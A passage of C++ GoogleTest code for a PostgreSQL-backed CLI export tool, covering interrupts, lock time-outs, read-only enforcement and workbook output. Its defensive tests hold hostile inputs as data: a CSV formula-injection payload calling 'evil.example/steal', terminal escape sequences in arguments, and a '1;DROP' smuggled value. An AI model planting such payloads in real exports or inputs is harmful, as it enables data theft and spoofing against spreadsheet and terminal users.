    EXPECT_EQ(run.all().find(publicPassword.toStdString()), std::string::npos);
    EXPECT_EQ(read(path("c.csv")).find(publicPassword.toStdString()), std::string::npos);
    EXPECT_NE(read(path("c.csv")).find(" as rezavavev.\r\n"), std::string::npos);

    const QString wrong = "Wr0ng-Secret-77";
    writeSettings("[LogIn]\nUser=rezavavev\nPassword=" + store.protect(wrong) + "\n");
    run = cli({"export", "comments", "--out", path("w.csv")});
    EXPECT_EQ(run.exitCode, 2);
    EXPECT_NE(run.err.find("password authentication failed for user"), std::string::npos) << run.err;
    EXPECT_EQ(run.all().find(wrong.toStdString()), std::string::npos) << run.all();
    EXPECT_FALSE(QFile::exists(path("w.csv")));

    // No remembered password, no password file and no terminal: the server's refusal, no prompt.
    writeSettings("[LogIn]\nUser=rezavavev\nPassword=none\n");
    run = cli({"export", "comments", "--out", path("n.csv")});
    EXPECT_EQ(run.exitCode, 2);
    EXPECT_NE(run.err.find("password"), std::string::npos) << run.err;
}

// Support tables whose statements run for minutes (rows at about 50,000 a second, or none for a
// minute), in the tests' own database.
class CliInterrupt : public Cli {
protected:
    void SetUp() override {
        Cli::SetUp();
        Connection admin;
        test::connectScratch(admin);
        admin.exec("CREATE SCHEMA IF NOT EXISTS spt");
        admin.exec(
            "CREATE TABLE IF NOT EXISTS spt.\"SupportTables\" (\"Label\" text PRIMARY KEY, \"SQL\" text, "
            "\"TableName\" text, \"Schema\" text)");
        const QString role = admin.escapeIdentifier(test::kScratchRole);
        admin.exec("GRANT USAGE ON SCHEMA spt TO " + role);
        admin.exec("GRANT SELECT ON spt.\"SupportTables\" TO " + role);
        admin.exec(
            "INSERT INTO spt.\"SupportTables\" VALUES ($1, $2, 'Endless', 'spt'), ($3, $4, 'Sleepy', 'spt') "
            "ON CONFLICT (\"Label\") DO UPDATE SET \"SQL\" = EXCLUDED.\"SQL\"",
            {"CLI endless rows",
             "SELECT a * 10000 + b AS \"N\", repeat('x', 100) AS \"Pad\", "
             "CASE WHEN b % 1000 = 0 THEN pg_sleep(0.02)::text END AS \"Pause\" "
             "FROM generate_series(0, 9999) a, generate_series(0, 9999) b",
             "CLI sleeping statement", "SELECT pg_sleep(60) AS \"Slept\""});
    }

    QStringList args(const QString& label) const {
        return {"export", "support",          label,           "--database", test::kScratchDb,
                "--user", test::kScratchRole, "--no-settings", "--out",      path("big.csv")};
    }
};

// Ctrl+C part-way: exit 130, the file named as not written, and the previous one kept byte for
// byte (the rows read so far could not be told from a whole export).
TEST_F(CliInterrupt, CtrlCStopsTheExportAndLeavesThePreviousFileAsItWas) {
    const std::string previous = "\"previous\",\"export\",\r\n";
    write(path("big.csv"), QString::fromStdString(previous));
    QProcess process;
    startCli(process, args("CLI endless rows"));
    process.setReadChannel(QProcess::StandardError);
    QByteArray err;
    while (!err.contains("rows written to") && process.state() == QProcess::Running) {
        process.waitForReadyRead(30000);
        err += process.readAllStandardError();
    }
    ASSERT_TRUE(err.contains("rows written to")) << err.toStdString(); // the progress line after a second
    ::kill(static_cast<pid_t>(process.processId()), SIGINT);
    ASSERT_TRUE(process.waitForFinished(30000));
    err += process.readAllStandardError();
    EXPECT_EQ(process.exitStatus(), QProcess::NormalExit);
    EXPECT_EQ(process.exitCode(), 130);
    const QRegularExpressionMatch m = QRegularExpression(QRegularExpression::escape(path("big.csv")) +
                                                         " not written: interrupted after (\\d+) rows")
                                          .match(QString::fromUtf8(err));
    ASSERT_TRUE(m.hasMatch()) << err.toStdString();
    EXPECT_GE(m.captured(1).toLongLong(), 10000);
    EXPECT_EQ(read(path("big.csv")), previous);
    EXPECT_EQ(QDir(dir.path()).entryList({"big.csv*"}, QDir::Files), QStringList{"big.csv"});
}

TEST_F(CliInterrupt, CtrlCCancelsAStatementThatHasNotReturnedARow) {
    QProcess process;
    startCli(process, args("CLI sleeping statement"));
    // The statement is running once the server shows it.
    bool running = false;
    for (int i = 0; i < 200 && !running; ++i) {
        running =
            db.queryValue("SELECT count(*) FROM pg_stat_activity WHERE query LIKE 'SELECT pg_sleep(60)%'")
                .toInt() > 0;
        if (!running)
            usleep(50000);
    }
    ASSERT_TRUE(running);
    ::kill(static_cast<pid_t>(process.processId()), SIGINT);
    ASSERT_TRUE(process.waitForFinished(20000)); // far less than the statement's minute
    EXPECT_EQ(process.exitCode(), 130);
    EXPECT_NE(process.readAllStandardError().toStdString().find("vanto-cli: interrupted"), std::string::npos);
    EXPECT_FALSE(QFile::exists(path("big.csv")));
}

// The export's backend ended by the administrator while rows stream: the previous file stays as it
// was, whole or appended to, and no temporary file is left behind.
TEST_F(CliInterrupt, AnExportWhoseBackendIsEndedLeavesThePreviousFileAsItWas) {
    const std::string previous = "\"previous\",\"export\",\r\n\"kept\",\r\n";
    for (const bool append : {false, true}) {
        write(path("big.csv"), QString::fromStdString(previous));
        QProcess process;
        startCli(process, args("CLI endless rows") + (append ? QStringList{"--append"} : QStringList{}));
        process.setReadChannel(QProcess::StandardError);
        QByteArray err;
        while (!err.contains("rows written to") && process.state() == QProcess::Running) {
            process.waitForReadyRead(30000);
            err += process.readAllStandardError();
        }
        ASSERT_TRUE(err.contains("rows written to")) << err.toStdString();
        EXPECT_EQ(db.queryValue("SELECT count(pg_terminate_backend(pid)) FROM pg_stat_activity "
                                "WHERE usename = $1 AND query LIKE 'SELECT a * 10000 + b%'",
                                {test::kScratchRole})
                      .toInt(),
                  1);
        ASSERT_TRUE(process.waitForFinished(30000));
        err += process.readAllStandardError();
        EXPECT_EQ(process.exitCode(), 2) << err.toStdString();
        EXPECT_TRUE(
            err.contains(("vanto-cli: " + path("big.csv") + " not written: database error:").toUtf8()))
            << err.toStdString();
        EXPECT_EQ(read(path("big.csv")), previous) << "append " << append;
        EXPECT_EQ(QDir(dir.path()).entryList({"big.csv*"}, QDir::Files), QStringList{"big.csv"});
    }
}

// The demo data at scale 10 (577,162 impact rows for the whole measure list) in a database of their
// own, loaded once for each version of the schema and the generator (some 20 s) and readable by the
// scratch role.
const QString kScale10Db = QStringLiteral("vanto_dbtest_scale10");

QString demoSqlFingerprint() {
    QCryptographicHash hash(QCryptographicHash::Sha1);
    for (const char* file : {"schema.sql", "demo_data.sql"})
        hash.addData(QByteArray::fromStdString(read(QStringLiteral(VANTO_SOURCE_DIR "/sql/") + file)));
    return QString::fromLatin1(hash.result().toHex());
}

void ensureScale10Database() {
    test::ensureScratchDatabase();
    Connection admin;
    test::connectTo(admin, QStringLiteral("postgres"));
    admin.setStatementTimeoutSeconds(0);
    // One loader at a time when several test processes start together.
    admin.queryValue("SELECT pg_advisory_lock(hashtext('vanto scale 10 demo data'))");
    const QString fingerprint = demoSqlFingerprint();
    const QString loaded = admin
                               .queryValue("SELECT shobj_description(oid, 'pg_database') FROM pg_database "
                                           "WHERE datname = $1",
                                           {kScale10Db})
                               .toString();
    if (loaded != fingerprint) {
        const QString db = admin.escapeIdentifier(kScale10Db);
        admin.exec("DROP DATABASE IF EXISTS " + db + " WITH (FORCE)");
        admin.exec("CREATE DATABASE " + db);
        QString errors;
        ASSERT_TRUE(test::runSqlFile(kScale10Db, "schema.sql", {}, &errors)) << errors.toStdString();
        ASSERT_TRUE(
            test::runSqlFile(kScale10Db, "demo_data.sql", {"-v", "scale=10", "-v", "dbname=exante"}, &errors))
            << errors.toStdString();
        Connection data;
        test::connectTo(data, kScale10Db);
        const QString schemas = "spt, config, comment, applic, tech, meas, exante, costeff, ie";
        const QString role = data.escapeIdentifier(test::kScratchRole);
        data.exec("GRANT USAGE ON SCHEMA " + schemas + " TO " + role);
        data.exec("GRANT SELECT ON ALL TABLES IN SCHEMA " + schemas + " TO " + role);
        data.exec("ANALYZE");
        admin.exec("COMMENT ON DATABASE " + db + " IS " + admin.escapeLiteral(fingerprint));
    }
    admin.queryValue("SELECT pg_advisory_unlock(hashtext('vanto scale 10 demo data'))");
}

// The largest export, the whole measure list with every qualifier and vintage at scale 10, has its
// backend ended by the administrator part-way: the previous file stays byte for byte, whole or
// appended to, the export says "not written", and no temporary file is left.
TEST_F(Cli, AMeasureListExportAtScale10WhoseBackendIsEndedLeavesThePreviousFileAsItWas) {
    ensureScale10Database();
    if (HasFatalFailure())
        return;
    const std::string previous = "\"previous\",\"export\",\r\n\"kept\",\"1\",\r\n";
    // One statement at a time on the one backend, and loaded ahead on extra backends.
    for (const auto& [append, connections] :
         {std::pair{false, 0}, std::pair{true, 0}, std::pair{false, 3}, std::pair{true, 3}}) {
        write(path("list.csv"), QString::fromStdString(previous));
        QProcess process;
        QStringList args = {"impacts",       "--measure-list", "--all-qualifiers", "--all-vintages",
                            "--database",    kScale10Db,       "--user",           test::kScratchRole,
                            "--no-settings", "--out",          path("list.csv")};
        args << "--connections" << QString::number(connections);
        if (append)
            args << "--append";
        startCli(process, args);
        process.setReadChannel(QProcess::StandardError);
        QByteArray err;
        const QRegularExpression progress("Currently exporting (\\d+) of 135 measures");
        int exported = 0;
        while (exported < 10 && process.state() == QProcess::Running) {
            process.waitForReadyRead(30000);
            err += process.readAllStandardError();
            QRegularExpressionMatchIterator it = progress.globalMatch(QString::fromUtf8(err));
            while (it.hasNext())
                exported = it.next().captured(1).toInt();
        }
        ASSERT_GE(exported, 10) << err.toStdString();
        ASSERT_LT(exported, 135) << "the export ended before its backend could be";
        // Loading ahead, the rest of the list takes a second or two: the table is locked so that
        // the export is still under way when its backends are ended.
        Connection locker;
        test::connectTo(locker, kScale10Db);
        locker.exec("BEGIN; LOCK TABLE exante.\"EnergyImpact\" IN ACCESS EXCLUSIVE MODE");
        const int ended = db.queryValue("SELECT count(pg_terminate_backend(pid)) FROM pg_stat_activity "
                                        "WHERE usename = $1 AND datname = $2",
                                        {test::kScratchRole, kScale10Db})
                              .toInt();
        if (connections == 0)
            EXPECT_EQ(ended, 1);
        else
            EXPECT_GE(ended, 2) << "the extra backends load ahead";
        locker.rollback();
        ASSERT_TRUE(process.waitForFinished(30000));
        err += process.readAllStandardError();
        EXPECT_EQ(process.exitCode(), 2) << err.toStdString();
        EXPECT_TRUE(
            err.contains(("vanto-cli: " + path("list.csv") + " not written: database error:").toUtf8()))
            << err.toStdString();
        EXPECT_FALSE(err.contains("rows of 135 measures written")) << err.toStdString();
        EXPECT_EQ(read(path("list.csv")), previous) << "append " << append << ", connections " << connections;
        EXPECT_EQ(QDir(dir.path()).entryList({"list.csv*"}, QDir::Files), QStringList{"list.csv"});
    }
}

// A statement that waits for a lock longer than the settings allow: the time-out's message, exit 2.
TEST_F(CliInterrupt, ALockWaitLongerThanTheSettingsAllowExitsWithTheTimeOutMessage) {
    Connection admin;
    test::connectScratch(admin);
    admin.exec("CREATE TABLE IF NOT EXISTS spt.locked_probe (a integer)");
    admin.exec("GRANT SELECT ON spt.locked_probe TO " + admin.escapeIdentifier(test::kScratchRole));
    admin.exec(
        "INSERT INTO spt.\"SupportTables\" VALUES ('CLI locked table', 'SELECT * FROM spt.locked_probe', "
        "'Locked', 'spt') ON CONFLICT (\"Label\") DO NOTHING");
    writeSettings("[LogIn]\nUser=rezavavev\nPassword=none\n[Options]\nLockTimeout=1\n");
    Transaction lock(admin);
    admin.exec("LOCK TABLE spt.locked_probe IN ACCESS EXCLUSIVE MODE");
    const CliRun run = cli({"export", "support", "CLI locked table", "--database", test::kScratchDb, "--user",
                            test::kScratchRole, "--out", path("locked.csv")});
    EXPECT_EQ(run.exitCode, 2);
    EXPECT_NE(run.err.find("The server did not answer within 1 s. Try again later, or narrow the selection."),
              std::string::npos)
        << run.err;
    EXPECT_FALSE(QFile::exists(path("locked.csv")));
}

// A stored statement that would write is refused by the server, whatever the account may do.
TEST_F(CliInterrupt, AStoredStatementThatWritesIsRefused) {
    Connection admin;
    test::connectScratch(admin);
    admin.exec("CREATE TABLE IF NOT EXISTS spt.delete_probe (a integer)");
    admin.exec("TRUNCATE spt.delete_probe");
    admin.exec("INSERT INTO spt.delete_probe VALUES (1), (2)");
    admin.exec("GRANT SELECT, DELETE ON spt.delete_probe TO " + admin.escapeIdentifier(test::kScratchRole));
    admin.exec(
        "INSERT INTO spt.\"SupportTables\" VALUES ('CLI deleting statement', "
        "'DELETE FROM spt.delete_probe RETURNING *', 'Deleting', 'spt') ON CONFLICT (\"Label\") DO NOTHING");
    const CliRun run = cli(args("CLI deleting statement"));
    EXPECT_EQ(run.exitCode, 2);
    EXPECT_NE(run.err.find("read-only transaction"), std::string::npos) << run.err;
    EXPECT_EQ(admin.queryValue("SELECT count(*) FROM spt.delete_probe").toInt(), 2);
}

// A list in which no ID is known would give a file of headers only, which looks like an export.
TEST_F(Cli, AMeasureListOfUnknownIDsIsAnError) {
    write(path("measures.txt"), "NOPE-001\nNOPE-002\n");
    const CliRun run = cli({"impacts", "--measures-from", path("measures.txt"), "--out", path("none.csv")});
    EXPECT_EQ(run.exitCode, 1);
    EXPECT_NE(run.err.find("none of the given measure IDs is in the measure list"), std::string::npos)
        << run.err;
    EXPECT_NE(run.err.find("NOPE-001: "), std::string::npos) << run.err;
    EXPECT_FALSE(QFile::exists(path("none.csv")));
}

// Control characters of an argument reach the terminal escaped, not as commands to it.
TEST_F(Cli, ControlCharactersOfArgumentsAreShownEscaped) {
    const CliRun run =
        cli({"export", QString::fromUtf8("cat\x1b[2J\ralog\nvanto-cli: done"), "--out", path("x.csv")});
    EXPECT_EQ(run.exitCode, 1);
    // A line break starts an indented line under the program's name: no line of the argument can
    // pass for a message of the program's own.
    EXPECT_NE(run.err.find("vanto-cli: unknown table cat\\x1b[2J\\x0dalog\nvanto-cli:   vanto-cli: done"),
              std::string::npos)
        << run.err;
    for (const char control : {'\x1b', '\r'})
        EXPECT_EQ(run.err.find(control), std::string::npos);
    EXPECT_EQ(std::count(run.err.begin(), run.err.end(), '\n'), 3) << "the message of two lines and the hint";
}

// The server's error text of several lines reaches standard error as lines, not as escapes.
TEST_F(Cli, AnErrorTextOfSeveralLinesIsWrittenAsLines) {
    const CliRun run =
        cli({"export", "comments", "--server", "127.0.0.1:1", "--no-settings", "--out", path("c.csv")});
    EXPECT_EQ(run.exitCode, 2);
    EXPECT_EQ(run.err.find("\\x0a"), std::string::npos) << run.err;
    EXPECT_NE(run.err.find("Connection refused\nvanto-cli:   \tIs the server running"), std::string::npos)
        << run.err;
    EXPECT_FALSE(QFile::exists(path("c.csv")));
}

// --ssl asks for encryption, which a local socket never has: refused, not silently ignored.
TEST_F(Cli, SslOnASocketFolderIsRefused) {
    const CliRun run = cli(
        {"export", "comments", "--server", test::pgHost(), "--ssl", "--no-settings", "--out", path("c.csv")});
    EXPECT_EQ(run.exitCode, 1);
    EXPECT_NE(run.err.find("--ssl needs a TCP server"), std::string::npos) << run.err;
    EXPECT_FALSE(QFile::exists(path("c.csv")));
}

// Every kind of workbook against the demo data: its file, its sheets in order, and the usage and
// write errors with their exit codes.
TEST_F(Cli, WorkbookOfEveryKind) {
    const qint64 costEffSheets = db.queryValue("SELECT count(*) FROM spt.\"SupportTables\" WHERE "
                                               "lower(\"Group\") = 'cpcosteff' AND \"Display\"")
                                     .toLongLong();
    const qint64 shownTables =
        db.queryValue("SELECT count(*) FROM spt.\"SupportTables\" WHERE \"Display\"").toLongLong();
    const struct Case {
        QStringList args;
        int exitCode;
        QString sheets; // in order; for a number, how many
        std::string message;
        bool anyOrder = false; // the server lists the views in an order of its own
    } cases[] = {
        {{"exante", "--catalog", "1", "7"},
         0,
         "Implementation,Measure,MeasureCost,EnergyImpact,MeasQual,CEV",
         "written"},
        {{"exante", "--measure", "CCASE-001"}, 0, "Measure,MeasureCost,EnergyImpact", "written"},
        {{"exante", "--catalog"}, 1, {}, "Nothing to export: the list is empty."},
        {{"exante", "--catalog", "1;DROP"}, 1, {}, "not a record number"},
        {{"exante", "1"}, 1, {}, "needs --catalog ID... or --measure ID..."},
        {{"classification"}, 0, "Use Classification,Technology Classification", "written"},
        {{"support", "Effective Useful Lives"}, 0, "EUL", "written"},
        {{"support", "No Such Table"}, 1, {}, "could not find the support table entry for :No Such Table"},
        {{"support", "--group", "cpCostEff"}, 0, QString::number(costEffSheets), "written"},
        {{"support", "--all"}, 0, QString::number(shownTables), "written"},
        {{"kestra"}, 1, {}, "add --database currentbp"},
        {{"kestra", "--database", "currentbp"},
         0,
         "kestra_application_types,kestra_catalog_summary,kestra_delivery_types,kestra_measures",
         "written",
         true},
        {{"technology", "--type", "13"},
         0,
         "WH_Gas,Technology,TechID2Param,techParams,ParamLists",
         "written"},
        {{"technology"}, 1, {}, "workbook technology needs --type INDEX"},
        {{"technology", "--type", "two"}, 1, {}, "--type needs the technology type's index"},
        {{"technology", "--type", "999"}, 1, {}, "there is no technology type 999"},
        {{"pivot"}, 1, {}, "unknown workbook pivot"},
    };
    int n = 0;
    for (const Case& c : cases) {
        const QString out = path(QStringLiteral("book%1.xlsx").arg(++n));
        const CliRun run = cli(QStringList{"workbook"} + c.args + QStringList{"--no-settings", "--out", out});
        const std::string what = c.args.join(' ').toStdString();
        EXPECT_EQ(run.exitCode, c.exitCode) << what << ": " << run.err;
        EXPECT_NE(run.err.find(c.message), std::string::npos) << what << ": " << run.err;
        if (c.exitCode != 0) {
            EXPECT_FALSE(QFileInfo::exists(out)) << what;
            continue;
        }
        QStringList sheets = test::workbookSheetOrder(out);
        if (c.anyOrder)
            sheets.sort();
        bool number = false;
        const int expected = c.sheets.toInt(&number);
        if (number)
            EXPECT_EQ(sheets.size(), expected) << what;
        else
            EXPECT_EQ(sheets.join(',').toStdString(), c.sheets.toStdString()) << what;
    }
    // A workbook that cannot be written: exit code 3, nothing left behind.
    const CliRun run =
        cli({"workbook", "classification", "--no-settings", "--out", path("missing/book.xlsx")});
    EXPECT_EQ(run.exitCode, 3) << run.err;
    EXPECT_FALSE(QFileInfo::exists(path("missing")));
}

// Comments that are spreadsheet formulas reach the public CSV export as texts: LibreOffice, told to
// evaluate formulas, shows each as written and computes nothing; a line written without the mark
// is evaluated, so the check can tell.
TEST_F(Cli, FormulaCommentsExportAsTextsAndTheSpreadsheetComputesNothing) {
    const QString skip = test::spreadsheetSkipReason();
    if (!skip.isEmpty())
        GTEST_SKIP() << skip.toStdString();
    const QStringList hostile{"=1+41",      "=HYPERLINK(\"http://evil.example/steal\",\"click\")",
                              "+1+41",      "-A1+41",
                              "@SUM(1;41)", "\t=1+41"};
    db.exec(R"(DELETE FROM comment."Comments" WHERE fn1val = 'VT-FORMULA')");
    for (const QString& text : hostile)
        db.exec(
            R"(INSERT INTO comment."Comments" ("table", fn1val, fn2val, "timestamp", "user", "public", "comment",
                   "flag") VALUES ('Measure', 'VT-FORMULA', 'PGE', '2024-01-01 00:00:00', 'x', true, $1, 0))",
            {text});
    const CliRun run = cli({"export", "comments", "--out", path("c.csv")});
    db.exec(R"(DELETE FROM comment."Comments" WHERE fn1val = 'VT-FORMULA')");
    ASSERT_EQ(run.exitCode, 0) << run.err;
    const std::string file = read(path("c.csv"));
    EXPECT_NE(file.find("\"'=1+41\","), std::string::npos);
    EXPECT_NE(file.find("\"'=HYPERLINK(\"\"http://evil.example/steal\"\",\"\"click\"\")\","),
              std::string::npos);
    // The formula lines of the export, then one written raw.
    std::string lines;
    for (std::size_t at = file.find("VT-FORMULA"); at != std::string::npos;
         at = file.find("VT-FORMULA", at + 1)) {
        const std::size_t start = file.rfind("\r\n", at) + 2;
        lines += file.substr(start, file.find("\r\n", at) + 2 - start);
    }
    ASSERT_EQ(std::count(lines.begin(), lines.end(), '\n'), static_cast<long>(hostile.size()));
    write(path("formulas.csv"), QString::fromStdString(lines));
    const test::CsvInCalc opened = test::openCsvInCalc(path("formulas.csv"));
    ASSERT_TRUE(opened.error.isEmpty()) << opened.error.toStdString();
    EXPECT_FALSE(opened.sheetXml.contains("<f")) << "a formula was read";
    int texts = 0;
    for (const QStringList& row : opened.values.sheets.first())
        for (const QString& cell : row) {
            EXPECT_NE(cell, "42");
            texts += cell.startsWith('\'') &&
                     std::any_of(hostile.begin(), hostile.end(), [&](const QString& text) {
                         return text.trimmed() == cell.mid(1).trimmed();
                     });
        }
    EXPECT_EQ(texts, hostile.size()) << "every formula text is shown as written, after the mark";
    write(path("raw.csv"), "\"=1+41\",\"-5\"\r\n");
    const test::CsvInCalc raw = test::openCsvInCalc(path("raw.csv"));
    ASSERT_TRUE(raw.error.isEmpty()) << raw.error.toStdString();
    EXPECT_TRUE(raw.sheetXml.contains("<f")) << "without the mark the spreadsheet evaluates it";
    EXPECT_EQ(raw.values.cell(raw.values.sheets.firstKey(), 1, 1), "42");
    EXPECT_EQ(raw.values.cell(raw.values.sheets.firstKey(), 1, 2), "-5");
}

// The technology type workbook as LibreOffice reads it back, sheet by sheet against plain SQL; a
// type without parameters still gets the five sheets and the list sheet's titles.
TEST_F(Cli, TechnologyWorkbookHoldsTheTypesRows) {
    if (!demoData)
        GTEST_SKIP() << "no demo data";
    const QString skip = test::spreadsheetSkipReason();
    if (!skip.isEmpty())
        GTEST_SKIP() << skip.toStdString();
    const auto rows = [this](const QString& sql) {
        QStringList lines;
        db.stream(sql, {}, [&lines](const ResultRow& row) {
            QStringList cells;
            for (int column = 0; column < row.columnCount(); ++column)
                cells << row.text(column);
            lines << cells.join('|');
            return true;
        });
        return lines;
    };
    // The cells of a sheet's rows below the title row, the first `columns` of each.
    const auto sheetRows = [](const test::ConvertedWorkbook& book, const QString& sheet, int titleRow,
                              int columns) {
        QStringList lines;
        const test::SheetCells& cells = book.sheet(sheet);
        for (std::size_t row = static_cast<std::size_t>(titleRow); row < cells.size(); ++row)
            lines << cells[row].mid(0, columns).join('|');
        return lines;
    };
    const auto sorted = [](QStringList list) {
        list.sort();
        return list;
    };

    const QString out = path("TechTable-Ltg_Int-LED_Lamp.xlsx");
    CliRun run = cli({"workbook", "technology", "--type", "1", "--no-settings", "--out", out});
    ASSERT_EQ(run.exitCode, 0) << run.err;
    test::ConvertedWorkbook book = test::convertWorkbook(out);
    ASSERT_TRUE(book.error.isEmpty()) << book.error.toStdString();
    const QString type =
        db.queryValue("SELECT \"TechType\" FROM tech.\"TechType\" WHERE \"Index\" = 1").toString();
    EXPECT_EQ(book.sheetOrder, (QStringList{type, "Technology", "TechID2Param", "techParams", "ParamLists"}));

    // The type sheet: a column per parameter in its order, a row per technology with its values.
    const QString columnName =
        "replace(replace(replace(replace(btrim(d.\"Code\"), ' ', '_'), '/', '_'), '(', ''), "
        "')', '')";
    const QStringList parameters =
        rows("SELECT " + columnName +
             " FROM tech.\"TypeID2ParamID\" p JOIN tech.\"ParamDefn\" d ON d.\"ID\" = "
             "p.\"ParamID\" WHERE p.\"TechTypeID\" = 1 ORDER BY p.\"ParamOrd\"");
    ASSERT_EQ(parameters.size(), 5);
    EXPECT_EQ(sheetRows(book, type, 6, 8).value(0),
              (QStringList{"TechID", "TechSource"} + parameters + QStringList{"Tech Desc"}).join('|'));
    QString values;
    for (const QString& parameter : parameters)
        values += "coalesce(max(x.\"ParamVal\") FILTER (WHERE " +
                  QString(columnName).replace("d.\"Code\"", "d2.\"Code\"") + " = '" + parameter +
                  "'), '') || '|' || ";
    EXPECT_EQ(
        sheetRows(book, type, 7, 8),
        rows("SELECT t.\"Name\" || '|' || coalesce(t.\"SrcCode\", '') || '|' || " + values +
             "coalesce(t.\"Description\", '') FROM tech.\"Technology\" t JOIN tech.\"TechID2Param\" x ON "
             "x.\"TechName\" = t.\"Name\" JOIN tech.\"ParamDefn\" d2 ON d2.\"ID\" = x.\"ParamID\" WHERE "
             "t.\"TypeID\" = 1 GROUP BY t.\"Name\", t.\"SrcCode\", t.\"Description\" ORDER BY t.\"Name\""));

    EXPECT_EQ(sorted(sheetRows(book, "Technology", 3, 5)),
              sorted(rows("SELECT \"Index\", \"Name\", \"TypeID\", coalesce(\"Description\", ''), "
                          "coalesce(\"SrcCode\", '') FROM tech.\"Technology\" WHERE \"TypeID\" = 1")));
    // Each assignment with its parameter's description as the spreadsheet's lookup finds it.
    const QStringList assignments = rows(
        "SELECT x.\"TechID\", x.\"TechName\", x.\"ParamID\", coalesce(x.\"ParamVal\", ''), d.\"Display\" "
        "FROM tech.\"TechID2Param\" x JOIN tech.\"ParamDefn\" d ON d.\"ID\" = x.\"ParamID\" WHERE "
        "x.\"TechName\" IN (SELECT \"Name\" FROM tech.\"Technology\" WHERE \"TypeID\" = 1) ORDER BY "
        "x.\"TechName\", x.\"ParamID\"");
    ASSERT_GT(assignments.size(), 10);
    EXPECT_EQ(sheetRows(book, "TechID2Param", 3, 5), assignments);
    EXPECT_EQ(sheetRows(book, "techParams", 3, 5),
              rows("SELECT p.\"TechTypeID\", p.\"ParamID\", p.\"ParamOrd\", d.\"Code\", d.\"Display\" FROM "
                   "tech.\"TypeID2ParamID\" p JOIN tech.\"ParamDefn\" d ON d.\"ID\" = p.\"ParamID\" WHERE "
                   "p.\"TechTypeID\" = 1 ORDER BY p.\"ParamOrd\""));
    EXPECT_EQ(sheetRows(book, "ParamLists", 2, 3).value(0), QString("List|Code|Description"));
    EXPECT_EQ(
        sorted(sheetRows(book, "ParamLists", 3, 3)),
        sorted(rows("SELECT \"List\", \"Code\", \"Description\" FROM tech.\"ParamList\" WHERE \"List\" IN "
                    "(SELECT d.\"List\" FROM tech.\"TypeID2ParamID\" p JOIN tech.\"ParamDefn\" d ON d.\"ID\" "
                    "= p.\"ParamID\" WHERE p.\"TechTypeID\" = 1 AND d.\"ValueType\" = 'List')")));

    // A type without parameters or technologies.
    const QString empty =
        db.queryValue("SELECT min(\"Index\") FROM tech.\"TechType\" t WHERE NOT EXISTS "
                      "(SELECT 1 FROM tech.\"TypeID2ParamID\" p WHERE p.\"TechTypeID\" = t.\"Index\")")
            .toString();
    ASSERT_FALSE(empty.isEmpty());
    run = cli({"workbook", "technology", "--type", empty, "--no-settings", "--out", path("empty.xlsx")});
    ASSERT_EQ(run.exitCode, 0) << run.err;
    book = test::convertWorkbook(path("empty.xlsx"));
    ASSERT_TRUE(book.error.isEmpty()) << book.error.toStdString();
    EXPECT_EQ(book.sheetOrder.size(), 5);
    EXPECT_EQ(sheetRows(book, "ParamLists", 2, 3), QStringList{"List|Code|Description"});
    EXPECT_EQ(sheetRows(book, "TechID2Param", 3, 5), QStringList{});

    // A workbook that cannot be written: exit code 3, nothing left behind.
    run = cli({"workbook", "technology", "--type", "1", "--no-settings", "--out", path("missing/t.xlsx")});
    EXPECT_EQ(run.exitCode, 3) << run.err;
    EXPECT_FALSE(QFileInfo::exists(path("missing")));
}

// meas-en-imp as the operator: the rows of the demo table are kept by the superuser and put back.
class CliMeasEnImp : public Cli {
protected:
    void SetUp() override {
        Cli::SetUp();
        if (!demoData)
            GTEST_SKIP() << "no demo data";
        writeSettings("[LogIn]\nUser=TARNop\nPassword=none\n");
        writePgpass({{"TARNop", test::demoAccount("OperatorPassword")},
                     {test::demoAccount("PublicUser"), test::demoAccount("PublicPassword")}});
        db.exec("CREATE TEMP TABLE kept AS SELECT * FROM meas.\"MeasEnImp\"");
        // Every listed measure starts with one old row that an update replaces.
        db.exec("INSERT INTO meas.\"MeasEnImp\" (\"MeasureID\", \"MeasQualifier\") SELECT DISTINCT "
                "\"MeasureID\", "
                "'old' FROM meas.\"MeasureExt\" WHERE \"Index\" <> 0");
    }
    void TearDown() override {
        if (db.isConnected() && db.queryValue("SELECT to_regclass('pg_temp.kept') IS NOT NULL").toBool()) {
            db.exec("DROP TRIGGER IF EXISTS refuse_rows ON meas.\"MeasEnImp\"");
            db.exec("DELETE FROM meas.\"MeasEnImp\"");
            db.exec("INSERT INTO meas.\"MeasEnImp\" SELECT * FROM kept");
        }
        Cli::TearDown();
    }
    qlonglong rows(const QString& id, const QString& condition = "TRUE") {
        return db
            .queryValue("SELECT count(*) FROM meas.\"MeasEnImp\" WHERE \"MeasureID\" = $1 AND " + condition,
                        {id})
            .toLongLong();
    }
    QString errorLog() const {
        return QString::fromStdString(read(QDir(settingsDir()).filePath("exante/MeasEnImp_err.txt")));
    }
};

TEST_F(CliMeasEnImp, UpdateReplacesTheRowsOfTheMeasuresNamed) {
    const CliRun run = cli({"meas-en-imp", "--update", "--measure", "CLEDFIX-002", "RCLW-001"});
    ASSERT_EQ(run.exitCode, 0) << run.all();
    for (const QString& id : {QString("CLEDFIX-002"), QString("RCLW-001")}) {
        EXPECT_EQ(rows(id, "\"MeasQualifier\" = 'old'"), 0) << id.toStdString();
        EXPECT_GT(rows(id), 0) << id.toStdString();
    }
    EXPECT_EQ(rows("RREFR-001", "\"MeasQualifier\" = 'old'"), 1); // not named
    EXPECT_NE(run.err.find("2 measures updated"), std::string::npos) << run.err;
    EXPECT_TRUE(QFileInfo::exists(QDir(settingsDir()).filePath("exante/MeasEnImp_err.txt")));
    EXPECT_EQ(errorLog(), "");
}

TEST_F(CliMeasEnImp, UpdateNeedsTheOperatorAndNamesOnlyListedMeasures) {
    writeSettings("[LogIn]\nUser=rezavavev\nPassword=none\n");
    CliRun run = cli({"meas-en-imp", "--update"});
    EXPECT_EQ(run.exitCode, 1);
    EXPECT_NE(run.err.find("needs the operator account"), std::string::npos) << run.err;
    writeSettings("[LogIn]\nUser=TARNop\nPassword=none\n");
    run = cli({"meas-en-imp", "--update", "--measure", "NOSUCH-001"});
    EXPECT_EQ(run.exitCode, 1);
    EXPECT_NE(run.err.find("NOSUCH-001: Measure not available in the current measure list."),
              std::string::npos)
        << run.err;
    run = cli({"meas-en-imp", "--update", "--out", path("x.csv")});
    EXPECT_EQ(run.exitCode, 1);
    EXPECT_EQ(rows("RCLW-001", "\"MeasQualifier\" = 'old'"), 1);
}

TEST_F(CliMeasEnImp, AFailedMeasureIsListedLoggedAndGivesExitTwo) {
    db.exec("CREATE FUNCTION pg_temp.refuse() RETURNS trigger LANGUAGE plpgsql AS $$ BEGIN "
